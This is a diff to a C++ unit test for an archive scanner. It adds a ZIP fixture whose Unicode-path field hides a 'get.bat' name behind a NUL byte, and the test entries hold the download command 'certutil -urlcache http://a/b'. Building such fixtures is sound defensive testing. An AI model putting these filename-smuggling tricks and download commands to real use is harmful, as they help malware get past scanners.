@@ -169,6 +169,12 @@ TEST_F(Archive, IsNeverCleanWhenAnotherProgramFindsMore) {
   unlisted.count = 1;
   Parts renamed = parts_of({{"get.bat", "certutil -urlcache http://a/b"}});
   renamed.directory.replace(renamed.directory.find("get.bat"), 7, "get.txt");
+  Parts named_twice = parts_of({{"get.txt", "certutil -urlcache http://a/b"}});
+  const std::string second_name("get.bat\0.txt", 12);
+  const std::string unicode = little_endian(0x7075, 2) + little_endian(5 + second_name.size(), 2) + "\1" +
+                              little_endian(crc32(0, reinterpret_cast<const Bytef*>("get.txt"), 7), 4) +
+                              second_name;
+  named_twice.directory.replace(30, 2, little_endian(unicode.size(), 2)) += unicode;
   Parts commented = parts_of({clean});
   commented.directory.replace(32, 2, little_endian(bare_end.size(), 2)) += bare_end;
   // Stored, with checksum and sizes behind the content, which seems to end earlier.
@@ -196,6 +202,7 @@ TEST_F(Archive, IsNeverCleanWhenAnotherProgramFindsMore) {
       {"an entry that is not listed", unlisted.whole()},
       {"another name in the directory", renamed.whole()},
       {"a name that loses a character", zip_fixture({{"get.b\1at", "certutil -urlcache http://a/b"}})},
+      {"a second name that ends at a zero", named_twice.whole()},
       {"an entry that may end early", shorter.whole()},
       {"a tape archive too", tape.whole()},
   };
